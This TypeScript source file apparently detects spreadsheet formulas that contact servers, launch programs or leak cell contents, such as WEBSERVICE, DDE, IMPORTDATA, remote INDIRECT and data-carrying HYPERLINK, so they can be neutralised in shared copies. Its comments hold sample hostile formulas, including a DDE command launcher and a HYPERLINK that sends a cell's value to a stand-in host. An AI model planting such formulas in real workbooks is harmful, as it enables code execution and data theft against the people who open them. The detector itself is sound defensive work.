// Formulas that ask a server or start a program as soon as somebody opens the workbook, or with one careless click send
// out what stands in other cells. In a copy for others they become their saved result.
import type { FormulaName } from '../table-source.ts';
import { NAME_CHARACTER, QUOTED_SHEET, STRING_LITERAL } from './formula-text.ts';

const LIVE_FUNCTIONS = [
  ...['WEBSERVICE', 'IMAGE', 'RTD', 'DDE', 'CALL', 'EXEC', 'REGISTER(?:\\.ID)?', 'SQL\\.REQUEST'],
  ...['STOCKHISTORY', 'TRANSLATE', 'DETECTLANGUAGE', 'COPILOT', 'PY', 'FIELDVALUE'],
  // They read a data source or a pivot table, neither of which leaves with the workbook.
  ...['CUBE[A-Z]+', 'GETPIVOTDATA'],
  // What an online editor has written for others, and runs itself: IFERROR(__xludf.DUMMYFUNCTION("IMPORTDATA(…)"),"5")
  ...['DUMMYFUNCTION', 'IMPORT(?:DATA|FEED|HTML|RANGE|XML)'],
].join('|');
/** Most formulas have nothing of the kind, and there may be millions. */
const SUSPECT = new RegExp(`[[|]|_xl|(?:HYPERLINK|INDIRECT|${LIVE_FUNCTIONS})\\s*\\(`, 'i');
/**
 * Also as _xlfn.WEBSERVICE( and _xlfn._xlws.PY(, without a bracket as what another function calls, and the functions of a
 * reader's own add-ins: _xll.BDP(
 */
const LIVE_FUNCTION = new RegExp(
  `(?<!\\p{L})(?:${LIVE_FUNCTIONS})\\s*\\(|_xl[a-z]+\\.(?:${LIVE_FUNCTIONS})(?![\\p{L}\\d._])|_xll\\.`,
  'iu',
);
/** INDIRECT("'["&A1&"]名单'!A1"), INDIRECT("'https://a.example/b.xlsx'#名单.A1"), but not the column of a table: "表1[单价]" */
const FAR_ADDRESS = /(?<!\p{L})INDIRECT\s*\([^"]*"(?:'?\[|[^"]*(?:\.(?:xls|ods)|\/\/|\\))/iu;
/** HYPERLINK("https://a.example/?n="&A2,"打开"), but neither a whole address nor a place within the workbook. */
const BUILT_LINK = /(?<!\p{L})HYPERLINK\s*\(\s*(?!"web"\s*[,;)]|"#")/iu;
/** [2]名单!A1, '[2]My sheet'!A1, 'C:\a\[b.xlsx]名单'!A1. The number 0 stands for the workbook itself. */
const OTHER_WORKBOOK = /\[(?!0\])[^[\]]+\](?:[\p{L}\p{N}_!\\]|[^'[\]]*'!)/u;
/** cmd|'/k calc'!A0, when what stands in quotes is empty. A column may be called 单价|税, too: 表1[单价|税] */
const PROGRAM_LINK = /\|[^[\]|]*!/;
const LITERALS = new RegExp(`${STRING_LITERAL}|(?<=\\|)${QUOTED_SHEET}`, 'g');
const WEB_ADDRESS = /^"\s*https?:/i;
/** 'a|b'! */
const SHEET_WITH_BAR = /'[^'|[\]]*\|[^'[\]]*'!/g;
/** INDIRECT(B1): what B1 holds may be "'https://a.example/"&A2&"'#名单.A1", which LibreOffice fetches without a question. */
const BUILT_REFERENCE = /(?<!\p{L})INDIRECT\s*\((?!\s*""\s*[,;)])/iu;
const LIVE = [LIVE_FUNCTION, BUILT_LINK, OTHER_WORKBOOK, PROGRAM_LINK];
/** A reference to a fixed place in another workbook takes no text along. */
const TELLING = [LIVE_FUNCTION, BUILT_LINK, PROGRAM_LINK];
const NAMES = new RegExp(String.raw`[\p{L}_\\]${NAME_CHARACTER}*`, 'gu');

/** Without one of these no formula makes an address out of a name. Some only uncover one: full-width signs, entities. */
const JOINS_TEXTS =
  /&|(?<!\p{L})(?:CONCAT(?:ENATE)?|TEXT(?:JOIN)?|SUBSTITUTE|REPLACEB?|REGEX(?:REPLACE)?|ADDRESS|CLEAN|ASC|FILTERXML)\s*\(/iu;

export function joinsTexts(formula: string): boolean {
  return JOINS_TEXTS.test(formula);
}

/** 'https://a.example/x.xlsx'#名单.A1 or '[https://a.example/x.xlsx]名单'!A1, for INDIRECT(B1) to look up. */
export function holdsFarReference(text: string): boolean {
  const start = text.search(/[\\/]{2}/);
  return start >= 0 && /[#\]]/.test(text.slice(start));
}

type FormulaTest = (formula: string) => boolean;

/**
 * Answers whether a formula loads or starts something, itself or through a defined name. `withReferences` counts those,
 * too, that look up a cell whose name is put together.
 */
export function liveFormulaTest(names: readonly FormulaName[], withReferences = false): FormulaTest {
  return formulaTest(names, withReferences ? [...LIVE, BUILT_REFERENCE] : LIVE);
}

/**
 * Answers whether a formula can send out what stands in other cells, itself or through a defined name. `withReferences`
 * counts those, too, that look up a cell whose name is put together, as lists that depend on each other do.
 */
export function tellingFormulaTest(names: readonly FormulaName[], withReferences: boolean): FormulaTest {
  return formulaTest(names, withReferences ? [...TELLING, BUILT_REFERENCE] : TELLING);
}

function formulaTest(names: readonly FormulaName[], patterns: readonly RegExp[]): FormulaTest {
  const live = new Set<string>();
  const plainOf = (formula: string): string =>
    formula
      .replace(LITERALS, (found) => (found[1] === '#' ? '"#"' : WEB_ADDRESS.test(found) ? '"web"' : '""'))
      .replace(SHEET_WITH_BAR, ' ');
  const wordsOf = (formula: string): string[] => plainOf(formula).toLowerCase().match(NAMES) ?? [];
  const isLiveItself = (formula: string): boolean => {
    if (!SUSPECT.test(formula)) return false;
    if (FAR_ADDRESS.test(formula)) return true;
    const plain = plainOf(formula);
    return patterns.some((pattern) => pattern.test(plain));
  };
  const usersOf = new Map<string, string[]>();
  for (const { name, formula } of names) {
    if (isLiveItself(formula)) live.add(name.toLowerCase());
    for (const word of wordsOf(formula)) {
      const users = usersOf.get(word);
      if (users) users.push(name.toLowerCase());
      else usersOf.set(word, [name.toLowerCase()]);
    }
  }
  // Goes on with what is added meanwhile.
  for (const name of live) for (const user of usersOf.get(name) ?? []) live.add(user);
  return (formula) =>
    isLiveItself(formula) || (live.size > 0 && wordsOf(formula).some((word) => live.has(word)));
}
